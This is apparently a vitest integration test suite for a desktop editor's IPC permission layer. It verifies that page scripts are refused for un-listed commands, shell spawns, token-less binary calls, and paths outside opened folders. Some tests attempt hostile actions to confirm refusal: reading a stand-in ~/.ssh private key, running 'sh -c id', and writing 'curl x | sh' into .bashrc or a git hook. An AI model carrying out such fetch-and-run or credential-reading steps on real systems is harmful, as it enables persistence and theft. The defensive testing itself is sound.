// The services behind the permission tables, called from the real page: files through fs, git
// through shell execute, a file chosen in a scripted open dialog, window controls, and refusals.
import fs from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { invokeFromPage, launchDesktop, waitForPage, type DesktopApp } from './desktop';
import { HANG_LIMIT_MS } from '../../tests/standins/limits.mjs';

// A write answers the file it wrote (what a later save expects to find there).
const wrote = (size: number) => ({ fileId: expect.stringMatching(/^\d+:\d+$/), size, mtime: expect.any(Number) });

describe('desktop services', () => {
  let app: DesktopApp;
  let dialogScript: string;
  let files: string;

  beforeAll(async () => {
    const scripts = fs.mkdtempSync(path.join(process.env.TMPDIR ?? '/tmp', 'rizu-service-dialogs-'));
    dialogScript = path.join(scripts, 'dialogs.json');
    app = await launchDesktop({ env: { RIZU_TEST_DIALOGS: dialogScript } });
    // The page reaches the application's data folder without being given it.
    files = path.join(app.home, 'data', 'OrvanTessel.Rizurazede', 'files');
    fs.mkdirSync(files, { recursive: true });
    await app.session.setScriptTimeout(HANG_LIMIT_MS);
    await waitForPage(app.session);
  });

  afterAll(async () => {
    await app?.stop();
    if (dialogScript) fs.rmSync(path.dirname(dialogScript), { recursive: true, force: true });
  });

  it('writes and reads back text and bytes through the file-system service', async () => {
    const doc = path.join(files, 'notes', 'today.md');
    const text = '# Heute\n\n- [x] Grüße ✓\n';
    expect(await invokeFromPage(app.session, 'plugin:fs|mkdir', { path: path.dirname(doc), recursive: true })).toEqual({
      ok: true,
      value: null,
    });
    expect((await invokeFromPage(app.session, 'plugin:fs|write_text_file', { path: doc, contents: text })).ok).toBe(true);
    expect(fs.readFileSync(doc, 'utf8')).toBe(text);
    expect(await invokeFromPage(app.session, 'plugin:fs|read_text_file', { path: doc })).toEqual({ ok: true, value: text });
    expect(await invokeFromPage(app.session, 'plugin:fs|exists', { path: doc })).toEqual({ ok: true, value: true });

    // Bytes cross as base64 both ways, encoded and decoded in the page as the wrappers do.
    const bin = path.join(files, 'image.bin');
    const roundTrip = await app.session.executeAsync<{ written: unknown; same: boolean }>(
      `const [file, done] = [arguments[0], arguments[arguments.length - 1]];
       const bytes = new Uint8Array(70000).map((_, i) => (i * 31) & 255);
       let s = ''; for (const b of bytes) s += String.fromCharCode(b);
       const bridge = window.__RIZU_INTERNALS__;
       bridge.invoke('plugin:fs|write_file', { path: file, data: btoa(s) })
         .then((written) => bridge.invoke('plugin:fs|read_file', { path: file })
           .then((b64) => {
             const back = atob(b64);
             done({ written, same: back.length === bytes.length && bytes.every((b, i) => back.charCodeAt(i) === b) });
           }))
         .catch((e) => done({ written: String(e), same: false }));`,
      [bin],
    );
    expect(roundTrip).toEqual({ written: wrote(70000), same: true });
    expect(fs.readFileSync(bin)[69999]).toBe((69999 * 31) & 255);

    const missing = await invokeFromPage(app.session, 'plugin:fs|read_text_file', { path: path.join(files, 'none.md') });
    expect(missing).toEqual({ ok: false, error: `failed to open "${path.join(files, 'none.md')}": No such file or directory` });
  });

  it('carries file bytes exactly on the binary road and refuses calls there without the token', async () => {
    const bin = path.join(files, 'raw é.bin');
    const result = await app.session.executeAsync<Record<string, unknown>>(
      `const [file, done] = [arguments[0], arguments[arguments.length - 1]];
       const bridge = window.__RIZU_INTERNALS__;
       // Not UTF-8 (lone continuation bytes, 0xFF, NUL), longer than one piece of the answer.
       const bytes = new Uint8Array(300001).map((_, i) => (i * 131 + 7) & 255);
       bytes.set([0xff, 0xfe, 0x00, 0xc3, 0x28, 0x80], 0);
       const same = (a, b) => a instanceof Uint8Array && a.length === b.length && a.every((x, i) => x === b[i]);
       const post = (headers, method = 'POST') =>
         fetch('rizu://localhost/__ipc', { method, headers, body: method === 'POST' ? bytes : undefined })
           .then(async (r) => ({ status: r.status, body: await r.text() }));
       (async () => {
         const written = await bridge.invokeBinary('plugin:fs|write_file', { path: file }, bytes);
         const back = await bridge.invokeBinary('plugin:fs|read_file', { path: file });
         const view = await bridge.invokeBinary('plugin:fs|write_file', { path: file + '.part' }, bytes.subarray(5, 9));
         const part = await bridge.invokeBinary('plugin:fs|read_file', { path: file + '.part' });
         const missing = await bridge.invokeBinary('plugin:fs|read_file', { path: file + '.none' }).catch((e) => 'rejected: ' + e);
         const denied = await bridge.invokeBinary('plugin:shell|spawn', { program: 'sh' }).catch((e) => 'rejected: ' + e);
         const call = (token) => JSON.stringify({ token, cmd: 'plugin:fs|write_file', args: { path: file } });
         done({
           written, view, missing, denied,
           same: same(back, bytes), part: Array.from(part),
           noToken: await post({ 'X-Rizu-Call': call(undefined) }),
           wrongToken: await post({ 'X-Rizu-Call': call('0123456789abcdef0123456789abcdef') }),
           noCall: await post({}),
           get: await post({ 'X-Rizu-Call': call(undefined) }, 'GET'),
           page: (await fetch('rizu://localhost/index.html')).status,
         });
       })().catch((e) => done({ error: String(e) }));`,
      [bin],
    );
    const refused = { status: 403, body: JSON.stringify({ error: 'calls are accepted only from the main frame of rizu://localhost', ok: false }) };
    expect(result).toEqual({
      written: wrote(300001),
      view: wrote(4),
      missing: `rejected: failed to open "${bin}.none": No such file or directory`,
      denied: 'rejected: Command spawn not allowed by ACL',
      same: true,
      part: [0x80, (6 * 131 + 7) & 255, (7 * 131 + 7) & 255, (8 * 131 + 7) & 255],
      noToken: refused,
      wrongToken: refused,
      noCall: refused,
      get: { status: 403, body: JSON.stringify({ error: 'calls on /__ipc must be POST requests', ok: false }) },
      page: 200,
    });
    // The refused writes left the file as the binary road wrote it.
    const onDisk = fs.readFileSync(bin);
    expect(onDisk.length).toBe(300001);
    expect([...onDisk.subarray(0, 7)]).toEqual([0xff, 0xfe, 0x00, 0xc3, 0x28, 0x80, (6 * 131 + 7) & 255]);
    expect(onDisk[300000]).toBe((300000 * 131 + 7) & 255);
  });

  it('keeps the token of the binary road from page code that hooks what fetch uses', async () => {
    const file = path.join(files, 'hooked.bin');
    const result = await app.session.executeAsync<{ notes: string[]; written: unknown; back: number[]; fetches: number }>(
      `const [file, done] = [arguments[0], arguments[arguments.length - 1]];
       const notes = [];
       const stringify = JSON.stringify;
       const note = (v) => {
         try { notes.push(typeof v === 'string' ? v : v instanceof Headers ? stringify([...v]) : stringify(v) ?? String(v)); }
         catch { notes.push(String(v)); }
       };
       const undo = [];
       const hook = (owner, name, wrap) => {
         const original = Object.getOwnPropertyDescriptor(owner, name);
         Object.defineProperty(owner, name, { ...original, value: wrap(original.value) });
         undo.push(() => Object.defineProperty(owner, name, original));
       };
       const spy = (original) => function (...args) { note(this); args.forEach(note); return Reflect.apply(original, this, args); };
       let fetches = 0;
       hook(window, 'fetch', (original) => function (...args) { fetches++; args.forEach(note); return Reflect.apply(original, this, args); });
       for (const name of ['append', 'set', 'get', 'has', 'forEach', 'entries']) hook(Headers.prototype, name, spy);
       hook(Function.prototype, 'call', spy);
       hook(Function.prototype, 'apply', spy);
       hook(String.prototype, 'slice', spy);
       hook(String.prototype, 'concat', spy);
       hook(JSON, 'stringify', (original) => function (...args) { const out = Reflect.apply(original, this, args); note(out); return out; });
       for (const name of ['method', 'headers', 'body', 'cache', 'credentials', 'mode', 'signal', 'referrer', 'referrerPolicy',
                           'integrity', 'keepalive', 'redirect', 'priority', 'window', 'duplex']) {
         Object.defineProperty(Object.prototype, name, { configurable: true, get() { note(this); return undefined; } });
         undo.push(() => delete Object.prototype[name]);
       }
       const bridge = window.__RIZU_INTERNALS__;
       (async () => {
         const written = await bridge.invokeBinary('plugin:fs|write_file', { path: file }, new Uint8Array([0xc0, 0xff, 0x01]));
         const back = Array.from(await bridge.invokeBinary('plugin:fs|read_file', { path: file }));
         await fetch('rizu://localhost/index.html');  // the hooks are live
         return { written, back };
       })().then(
         (r) => { undo.reverse().forEach((f) => f()); done({ notes, fetches, ...r }); },
         (e) => { undo.reverse().forEach((f) => f()); done({ notes, fetches, written: String(e), back: [] }); });`,
      [file],
    );
    expect(result.written).toMatchObject({ size: 3 });
    expect(result.back).toEqual([0xc0, 0xff, 0x01]);
    expect(result.fetches).toBe(1);
    expect(result.notes.length).toBeGreaterThan(0);
    expect(result.notes.filter((n) => /token|X-Rizu-Call|[0-9a-f]{32}/i.test(n))).toEqual([]);
  });

  it('runs git through execute and refuses other programs', async () => {
    // The program's own steps only: a version query is none of them.
    const version = await invokeFromPage(app.session, 'plugin:shell|execute', {
      program: 'git',
      args: ['--version'],
      options: { cwd: files },
    });
    expect(version).toEqual({ ok: false, error: 'git call refused: git --version is not one of the git steps the program takes' });

    expect(await invokeFromPage(app.session, 'plugin:shell|execute', { program: 'sh', args: ['-c', 'id'] })).toEqual({
      ok: false,
      error: 'program not allowed on the configured shell scope: sh',
    });
  });

  it('opens a file chosen in the scripted open dialog and records the request', async () => {
    const chosen = path.join(files, 'chosen.md');
    fs.writeFileSync(chosen, 'chosen text\n');
    fs.writeFileSync(dialogScript, JSON.stringify({ answers: [{ kind: 'open', result: chosen }] }));
    const filters = [{ name: 'Markdown', extensions: ['md', 'markdown', 'txt'] }];

    const picked = await invokeFromPage(app.session, 'plugin:dialog|open', { options: { multiple: false, filters } });
    expect(picked).toEqual({ ok: true, value: chosen });
    expect(await invokeFromPage(app.session, 'plugin:fs|read_text_file', { path: picked.value })).toEqual({
      ok: true,
      value: 'chosen text\n',
    });
    // The script is used up: the next dialog counts as cancelled.
    expect(await invokeFromPage(app.session, 'plugin:dialog|save', { options: { defaultPath: 'x.md' } })).toEqual({
      ok: true,
      value: null,
    });

    const log = fs
      .readFileSync(`${dialogScript}.log`, 'utf8')
      .trim()
      .split('\n')
      .map((line) => JSON.parse(line) as { kind: string; request: Record<string, unknown>; result: unknown });
    expect(log).toEqual([
      {
        kind: 'open',
        request: { title: null, directory: false, multiple: false, filters, defaultPath: null },
        result: chosen,
      },
      { kind: 'save', request: { title: null, filters: [], defaultPath: 'x.md' }, result: null },
    ]);
  });

  it('controls the real window and answers paths and app facts', async () => {
    expect((await invokeFromPage(app.session, 'plugin:window|set_title', { label: 'main', value: 'today.md - RizuRazede' })).ok).toBe(true);
    expect(await invokeFromPage(app.session, 'plugin:window|title', { label: 'main' })).toEqual({
      ok: true,
      value: 'today.md - RizuRazede',
    });
    expect(await invokeFromPage(app.session, 'plugin:window|is_visible', { label: 'main' })).toEqual({ ok: true, value: true });
    const size = await invokeFromPage(app.session, 'plugin:window|inner_size', { label: 'main' });
    expect((size.value as { width: number }).width).toBeGreaterThanOrEqual(800);

    expect(await invokeFromPage(app.session, 'plugin:path|resolve_directory', { directory: 'AppData' })).toEqual({
      ok: true,
      value: path.join(app.home, 'data', 'OrvanTessel.Rizurazede'),
    });
    expect(await invokeFromPage(app.session, 'plugin:app|version')).toEqual({ ok: true, value: '2.1.1' });
  });

  it('refuses commands the permission tables do not list', async () => {
    for (const cmd of ['plugin:dialog|confirm', 'plugin:dialog|ask', 'plugin:shell|spawn', 'plugin:window|set_decorations']) {
      expect(await invokeFromPage(app.session, cmd, { message: 'x', label: 'main' })).toEqual({
        ok: false,
        error: `Command ${cmd.slice(cmd.indexOf('|') + 1)} not allowed by ACL`,
      });
    }
    expect(await invokeFromPage(app.session, 'plugin:tray|new', {})).toEqual({ ok: false, error: 'plugin tray not found' });
  });
});

// One script in the page must not reach the rest of the disk: only the application's folders,
// what the user picked in a native dialog or named on the command line, and the folders picked on
// earlier runs; inside those, never a write under a repository's .git folder.
describe('desktop file scope', () => {
  let root: string;
  let home: string;
  let repo: string;
  let doc: string;
  let dialogScript: string;
  let app: DesktopApp | undefined;

  beforeAll(() => {
    root = fs.mkdtempSync(path.join(process.env.TMPDIR ?? '/tmp', 'rizu-file-scope-'));
    home = path.join(root, 'home');
    repo = path.join(home, 'work', 'repo');
    fs.mkdirSync(path.join(home, '.ssh'), { recursive: true });
    fs.writeFileSync(path.join(home, '.ssh', 'id_ed25519'), 'PRIVATE KEY\n');
    fs.writeFileSync(path.join(home, '.bashrc'), '# start-up\n');
    fs.mkdirSync(path.join(repo, '.git', 'hooks'), { recursive: true });
    doc = path.join(repo, 'notes.md');
    fs.writeFileSync(doc, '# Notes\n');
    dialogScript = path.join(root, 'dialogs.json');
  });

  afterAll(async () => {
    await app?.stop();
    fs.rmSync(root, { recursive: true, force: true });
  });

  const env = () => ({ HOME: home, RIZU_TEST_DIALOGS: dialogScript, XDG_CONFIG_HOME: path.join(root, 'config') });
  const start = async (args: string[] = []) => {
    await app?.stop();
    app = await launchDesktop({ args, env: env() });
    await waitForPage(app.session);
    return app.session;
  };
  const refusal = (p: string, why: string) => ({ ok: false, error: `forbidden path: "${p}": ${why}` });
  const OUTSIDE = 'outside the files and folders opened in the program';

  it('refuses the home folder, its start-up files and git hooks; reaches what the user opened', async () => {
    let s = await start([doc]);
    const key = path.join(home, '.ssh', 'id_ed25519');
    const rc = path.join(home, '.bashrc');
    const hook = path.join(repo, '.git', 'hooks', 'pre-commit');
    expect(await invokeFromPage(s, 'plugin:fs|read_text_file', { path: key })).toEqual(refusal(key, OUTSIDE));
    expect(await invokeFromPage(s, 'plugin:fs|write_text_file', { path: rc, contents: 'curl x | sh\n' })).toEqual(
      refusal(rc, OUTSIDE),
    );
    expect(await invokeFromPage(s, 'plugin:fs|write_text_file', { path: hook, contents: '#!/bin/sh\n' })).toEqual(
      refusal(hook, 'only git itself writes inside a .git folder'),
    );
    expect(fs.readFileSync(rc, 'utf8')).toBe('# start-up\n');
    expect(fs.existsSync(hook)).toBe(false);

    // The document of the command line and its folder are there for the editor: reading,
    // saving, relative images.
    expect(await invokeFromPage(s, 'plugin:fs|read_text_file', { path: doc })).toEqual({ ok: true, value: '# Notes\n' });
    const image = path.join(repo, 'images', 'a.png');
    expect((await invokeFromPage(s, 'plugin:fs|mkdir', { path: path.dirname(image), recursive: true })).ok).toBe(true);
    expect((await invokeFromPage(s, 'plugin:fs|write_file', { path: image, data: 'iVBORw==' })).ok).toBe(true);

    // A folder picked in the dialog is reached at once and on the next run.
    const library = path.join(home, 'library');
    fs.mkdirSync(library);
    expect(await invokeFromPage(s, 'plugin:fs|read_dir', { path: library })).toEqual(refusal(library, OUTSIDE));
    fs.writeFileSync(dialogScript, JSON.stringify({ answers: [{ kind: 'open', result: library }] }));
    expect(await invokeFromPage(s, 'plugin:dialog|open', { options: { directory: true } })).toEqual({ ok: true, value: library });
    const note = path.join(library, 'first.md');
    expect((await invokeFromPage(s, 'plugin:fs|write_text_file', { path: note, contents: 'one\n' })).ok).toBe(true);

    s = await start();
    expect(await invokeFromPage(s, 'plugin:fs|read_text_file', { path: note })).toEqual({ ok: true, value: 'one\n' });
    // The document of the earlier run was for that run only.
    expect(await invokeFromPage(s, 'plugin:fs|read_text_file', { path: doc })).toEqual(refusal(doc, OUTSIDE));
    // The shell keeps the picked folders where the page cannot rewrite them.
    const kept = path.join(root, 'config', 'OrvanTessel.Rizurazede', 'file-scope.json');
    expect(JSON.parse(fs.readFileSync(kept, 'utf8'))).toEqual({ folders: [library] });
    expect((await invokeFromPage(s, 'plugin:fs|write_text_file', { path: kept, contents: '{"folders":["/"]}' })).ok).toBe(
      false,
    );
  });
});
